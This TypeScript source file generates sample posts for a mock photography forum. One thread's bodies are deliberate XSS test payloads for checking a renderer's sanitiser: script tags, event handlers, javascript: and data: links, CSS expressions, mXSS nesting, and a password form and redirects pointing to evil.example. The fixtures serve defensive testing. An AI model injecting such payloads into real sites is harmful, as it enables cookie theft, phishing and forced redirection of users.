// Posts of the sample threads, written the way the forum service renders post
// bodies for the app (bb2html): quotations, picture cards, rows and columns,
// small print, smileys and the odd bracket link left in the text.
import { seeded } from './random';
import { BOARDS, THREADS, boardName, type SampleThread } from './threads';
import { SHOWCASE_THREADS, showcasePostsOf } from './showcase_threads';

/**
 * Numbers and flags are text as well: first is '1' on the opening post and '0' on replies, and
 * step is the floor counted from 1. message is the rendered HTML, bbc the source text, and quote a
 * ready-made bracket-code quotation of this post.
 */
export interface SamplePost {
  pid: string;
  tid: string;
  fid: string;
  first: string;
  author: string;
  authorid: string;
  subject: string;
  dateline: string;
  message: string;
  bbc: string;
  step: string;
  quote: string;
  /** A post that is always this many seconds old when it is sent (its `dateline` is then set per request). */
  secondsAgo?: number;
}

/** A board the client does not show (not in the board groups), with threads of its own. */
export const HIDDEN_BOARD = { fid: '99', name: '站务管理' };

/**
 * Part of ALL_THREADS, so findThread does return it; leaving the board out of lists is up to the
 * callers.
 */
const HIDDEN_THREADS: SampleThread[] = [
  {
    fid: HIDDEN_BOARD.fid, tid: '3200001', subject: '版主工作记录（内部）', author: '管理员', authorid: '1',
    replies: '3', views: '120', dateline: '1767225600', lastpost: '1767229200', tpics: '0',
  },
];

/** A thread whose posts carry hostile markup, for the rewriting's safety checks. */
export const HOSTILE_TID = '3200002';

/**
 * The 7 replies plus the opening post make 8 posts, one for each entry of HOSTILE_BODIES. Change
 * the two together, or bodies repeat or go unused.
 */
const HOSTILE_THREADS: SampleThread[] = [
  {
    fid: BOARDS[0].fid, tid: HOSTILE_TID, subject: '【测试】有人在帖子里放了奇怪的代码', author: '北岸的树', authorid: '10002',
    replies: '7', views: '88', dateline: '1767312000', lastpost: '1767315600', tpics: '0',
  },
];

/**
 * findThread takes the first match, so thread ids have to be unique across the four lists.
 */
export const ALL_THREADS: SampleThread[] = [...THREADS, ...HIDDEN_THREADS, ...HOSTILE_THREADS, ...SHOWCASE_THREADS];

export function findThread(tid: string): SampleThread | undefined {
  return ALL_THREADS.find((t) => t.tid === tid);
}

export function threadBoardName(thread: SampleThread): string {
  // The hidden board's name is answered here, without asking boardName.
  return thread.fid === HIDDEN_BOARD.fid ? HIDDEN_BOARD.name : boardName(thread.fid);
}

const WRITERS = [
  { uid: '10001', name: '光影行者' }, { uid: '10002', name: '北岸的树' }, { uid: '10005', name: '山野间' },
  { uid: '10008', name: '蓝调时刻' }, { uid: '10013', name: '追光的猫' }, { uid: '10021', name: '老胶片' },
  { uid: '10027', name: '远方的云' }, { uid: '10034', name: '快门声声' },
];

const SAYINGS = [
  '这组片子的光线处理得真好，尤其是第三张的逆光。',
  '请问后期是用什么软件调的色？感觉很通透。',
  '同款镜头，确实锐，但是焦外稍微有点乱。',
  '楼主的构图很稳，学习了。',
  '早上五点出发的吗？这个时间点的色温刚刚好。',
  '建议试试渐变灰镜，天空会压得更住。',
  '高感表现比我想象的好，ISO 6400 还能用。',
  '第一张的前景如果再低一点机位会更有层次。',
  '支持原创，期待更多作品！',
  '这个机位我去年也去过，可惜那天是阴天。',
  '黑白处理很有味道，颗粒感恰到好处。',
  '手动对焦拍人像真的考验功夫，佩服。',
];

const CAMERAS = [
  '尼康 Z6II · 24-70mm · f/4 · 1/250s · ISO 100',
  '佳能 R6 · 85mm · f/1.8 · 1/500s · ISO 200',
  '索尼 A7M4 · 35mm · f/2.8 · 1/60s · ISO 800',
  '富士 X-T5 · 23mm · f/5.6 · 1/125s · ISO 160',
];

const CAPTIONS = ['晨雾中的湖面', '老街的转角', '逆光下的芦苇', '雨后的屋檐', '夜色里的站台', '山顶的云海'];

const SMILEYS = ['smile', 'biggrin', 'lol', 'cry', 'handshake', 'victory'];

function pad(n: number): string {
  return String(n).padStart(2, '0');
}

/** The forum's own date text of a quotation header, in Shanghai time. */
function forumDate(seconds: number): string {
  // Moves the time ahead by eight hours and reads it with the UTC getters, so the result doesn't
  // depend on the machine's time zone. 1767225600 is midnight UTC and gives "2026-01-01 08:00".
  const d = new Date((seconds + 8 * 3600) * 1000);
  return `${d.getUTCFullYear()}-${pad(d.getUTCMonth() + 1)}-${pad(d.getUTCDate())} ${pad(d.getUTCHours())}:${pad(d.getUTCMinutes())}`;
}

function escapeHtml(text: string): string {
  // The ampersand has to go first; replaced last, it would turn a fresh &lt; into &amp;lt;. Single
  // quotes are left alone, so the result belongs in text or double-quoted attributes.
  return text.replaceAll('&', '&amp;').replaceAll('<', '&lt;').replaceAll('>', '&gt;').replaceAll('"', '&quot;');
}

function picturePath(tid: string, n: number): string {
  // The folder is the last two digits of the thread id: picture 1 of thread 3200001 is
  // /2026/01/01/3200001_1.jpg.
  return `/2026/01/${tid.slice(-2)}/${tid}_${n}.jpg`;
}

function card(tid: string, n: number, caption: string, exif?: string): string {
  // Without camera data the footer is the caption alone, with no line break after it.
  const footer = exif ? `${escapeHtml(caption)}<br>${escapeHtml(exif)}` : escapeHtml(caption);
  return `<div class="card_photo"><div class="card-img"><img src="${picturePath(tid, n)}" alt="${escapeHtml(caption)}"></div><div class="panel-footer">${footer}</div></div>`;
}

function smiley(name: string): string {
  return `<img src="static/image/smiley/default/${name}.gif" smilieid="1" border="0" alt="">`;
}

function quoteOf(post: SamplePost): string {
  // Works on the source text rather than the HTML, so shortening to 40 characters can't split a
  // tag. Escaping follows the cut for the same reason: an entity stays whole.
  const text = post.bbc.length > 40 ? post.bbc.slice(0, 40) + '...' : post.bbc;
  return (
    `<div class="quote"><blockquote><span class="text-muted" data-tid="${post.tid}" data-pid="${post.pid}">` +
    `${escapeHtml(post.author)} 发表于 ${forumDate(Number(post.dateline))}</span><br>${escapeHtml(text)}</blockquote></div>`
  );
}

/**
 * Taken by floor, in this order. Each entry mixes markup a renderer has to drop or neutralise,
 * such as scripts, event handlers, odd link schemes, covering styles and forms, with ordinary text
 * that can show what remains afterwards.
 */
const HOSTILE_BODIES = [
  '<p>看看这个<script>alert("盗号")</script>效果</p><p onclick="alert(1)" onmouseover="steal()">鼠标移上来试试</p>',
  '<p><a href="javascript:alert(document.cookie)">点击领取器材优惠券</a></p><iframe src="http://evil.example/"></iframe>',
  '<style>body{display:none}</style><p>[url=http://www.drune.localhost/" onclick="alert(1)]官方活动页面[/url]</p><img src="x.jpg" onerror="alert(2)">',
  '<p><a href=" jav&#x09;ascript:alert(3)">另一种写法</a><svg><script>alert(4)</script></svg>正常文字</p>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:url(http://evil.example/x.png)" onclick="alert(5)">全屏遮罩</div>' +
    '<p style="color: red; width: expression(alert(6)); font-weight: bold">样式注入</p>',
  '<p><a id="__app" name="history" href="data:text/html,&lt;script&gt;alert(7)&lt;/script&gt;">数据链接</a></p>' +
    '<form action="http://evil.example/"><input name="password" autofocus onfocus="alert(8)"></form><p>表单之后</p>',
  '<div class="quote"><blockquote><span class="text-muted" data-tid="1&quot; onclick=&quot;alert(9)" data-pid="javascript:alert(9)">坏人 发表于 2026-01-01 10:00</span><br>' +
    '<img src="javascript:alert(10)"><a href="javascript:void(0)">引用里的链接</a></blockquote></div>',
  '<details open ontoggle="alert(11)"><summary>展开</summary>内容</details><math><mtext><table><mglyph><style><img src=x onerror=alert(12)></style></mglyph></table></mtext></math>' +
    '<base href="http://evil.example/"><meta http-equiv="refresh" content="0;url=http://evil.example/"><p>最后一段</p>',
];

/**
 * Draws from the thread's generator, shared by all its posts, so an extra draw for one floor
 * changes the floors after it. earlier holds the posts made so far and is the pool for quotations.
 */
function bodyFor(thread: SampleThread, index: number, earlier: SamplePost[], rnd: ReturnType<typeof seeded>): string {
  if (thread.tid === HOSTILE_TID) return HOSTILE_BODIES[index % HOSTILE_BODIES.length];
  const parts: string[] = [];
  const tid = thread.tid;
  if (index === 0) {
    parts.push(`<p>${escapeHtml(thread.subject)}。${rnd.pick(SAYINGS)}</p>`);
    // Selects the layout of the opening post: two cards below each other, three in one image row,
    // or two columns.
    const kind = rnd.int(0, 2);
    if (kind === 0) {
      parts.push(card(tid, 1, rnd.pick(CAPTIONS), rnd.pick(CAMERAS)));
      parts.push('<br>');
      parts.push(card(tid, 2, rnd.pick(CAPTIONS), rnd.pick(CAMERAS)));
    } else if (kind === 1) {
      parts.push(`<div class="imgrow">${card(tid, 1, rnd.pick(CAPTIONS))}${card(tid, 2, rnd.pick(CAPTIONS))}${card(tid, 3, rnd.pick(CAPTIONS))}</div>`);
    } else {
      parts.push(`<div class="row"><div class="col-6">${card(tid, 1, rnd.pick(CAPTIONS), rnd.pick(CAMERAS))}</div><div class="col-6">${card(tid, 2, rnd.pick(CAPTIONS), rnd.pick(CAMERAS))}</div></div>`);
    }
    parts.push(`<p>器材：<span style="color: #999999">${escapeHtml(rnd.pick(CAMERAS))}</span></p>`);
    // The bracket link is deliberately part of the HTML as plain text; turning it into a link is
    // left to whoever renders the body.
    parts.push(`<p>更多作品见我的主页 [url=http://www.drune.localhost/space/uid-${thread.authorid}.html]${escapeHtml(thread.author)}的空间[/url]</p>`);
    // Dates the edit ten minutes after the thread was opened.
    parts.push(`<i class="fs-smaller">本帖最后由 ${escapeHtml(thread.author)} 于 ${forumDate(Number(thread.dateline) + 600)} 编辑</i>`);
    return parts.join('');
  }
  // The length test comes first, so nothing is drawn or picked while there is no earlier post.
  if (earlier.length > 0 && rnd.next() < 0.3) parts.push(quoteOf(rnd.pick(earlier)));
  parts.push(`<p>${escapeHtml(rnd.pick(SAYINGS))}${rnd.next() < 0.4 ? smiley(rnd.pick(SMILEYS)) : ''}</p>`);
  // Numbers start above 10 for replies, clear of pictures 1 to 3 in the opening post: the reply at
  // index 1 gets picture 11.
  if (rnd.next() < 0.12) parts.push(card(tid, 10 + index, rnd.pick(CAPTIONS), rnd.pick(CAMERAS)));
  if (rnd.next() < 0.05) parts.push(`<p><span style="color: Black">补充一下：</span>${escapeHtml(rnd.pick(SAYINGS))}</p>`);
  return parts.join('');
}

/**
 * Posts by thread id, filled on first read or by setPosts. The arrays are handed out without
 * copying, so a change made by a caller is seen by later readers.
 */
const cache = new Map<string, SamplePost[]>();

/** Drops a thread's posts, so the next read makes its sample posts again (the stand-in's reset). */
export function forgetPosts(tid: string): void {
  // Sample posts come back the same because their seed is the thread id, but posts stored through
  // setPosts are lost.
  cache.delete(tid);
}

/** Gives a thread written through the stand-in its posts. */
export function setPosts(tid: string, posts: SamplePost[]): void {
  cache.set(tid, posts);
}

/** Every post of a thread in floor order, the opening post first. The same on every run. */
export function postsOf(thread: SampleThread): SamplePost[] {
  const held = cache.get(thread.tid);
  if (held) return held;
  // Hand-written posts take precedence over generated ones; each is dated by its offset from the
  // start of the thread.
  const written = showcasePostsOf(thread.tid);
  if (written) {
    const posts = written.map((p, i) => samplePost(thread, i, { uid: p.authorid, name: p.author }, p.message, Number(thread.dateline) + p.after, { secondsAgo: p.secondsAgo }));
    cache.set(thread.tid, posts);
    return posts;
  }
  // An id that isn't a number, or is zero, falls back to seed 7, so generation still has a fixed
  // start.
  const rnd = seeded(Number(thread.tid) || 7);
  // replies leaves out the opening post, so '3' yields four posts.
  const count = Number(thread.replies) + 1;
  const posts: SamplePost[] = [];
  let time = Number(thread.dateline);
  for (let i = 0; i < count; i++) {
    // The opening post belongs to the thread's author without a draw. Later floors go to the
    // author about 15% of the time and otherwise to a random member, who may be the author again.
    const writer = i === 0 ? { uid: thread.authorid, name: thread.author } : rnd.next() < 0.15 ? { uid: thread.authorid, name: thread.author } : rnd.pick(WRITERS);
    const message = bodyFor(thread, i, posts, rnd);
    posts.push(samplePost(thread, i, writer, message, time));
    // Adds at least a minute per floor, so times rise strictly with floor order.
    time += 60 + rnd.int(0, 3600);
  }
  cache.set(thread.tid, posts);
  return posts;
}

/** Whether a member id wrote a thread, or a post of a thread that has been read. */
export function knownAuthor(uid: string): boolean {
  if (ALL_THREADS.some((t) => t.authorid === uid)) return true;
  // Looks at cached posts without generating any, so someone who has only replied is unknown until
  // that thread is read.
  for (const posts of cache.values()) if (posts.some((p) => p.authorid === uid)) return true;
  return false;
}

/**
 * The post at `i` (0-based) of `thread` as the services answer it; `bbc` is the
 * source the member wrote (plain text of the message when not given), and
 * `quoteDate` the date its quotation shows.
 */
export function samplePost(
  thread: SampleThread,
  i: number,
  writer: { uid: string; name: string },
  message: string,
  time: number,
  { bbc = message.replace(/<[^>]+>/g, '').slice(0, 200), quoteDate = forumDate(time), secondsAgo }: { bbc?: string; quoteDate?: string; secondsAgo?: number } = {},
): SamplePost {
  // The pid is the thread id times 1000 plus the floor: the opening post of 3200001 is 3200001001.
  // This leaves room for 1000 posts before ids run into those of the next thread number.
  // secondsAgo is left out entirely when not given, instead of being present as undefined.
  return {
    pid: String(Number(thread.tid) * 1000 + i + 1),
    tid: thread.tid,
    fid: thread.fid,
    first: i === 0 ? '1' : '0',
    author: writer.name,
    authorid: writer.uid,
    subject: i === 0 ? thread.subject : '',
    dateline: String(time),
    message,
    bbc,
    step: String(i + 1),
    quote: `[quote][size=2][color=#999999]${writer.name} 发表于 ${quoteDate}[/color][/size]\n${bbc.slice(0, 60)}[/quote]`,
    ...(secondsAgo === undefined ? {} : { secondsAgo }),
  };
}
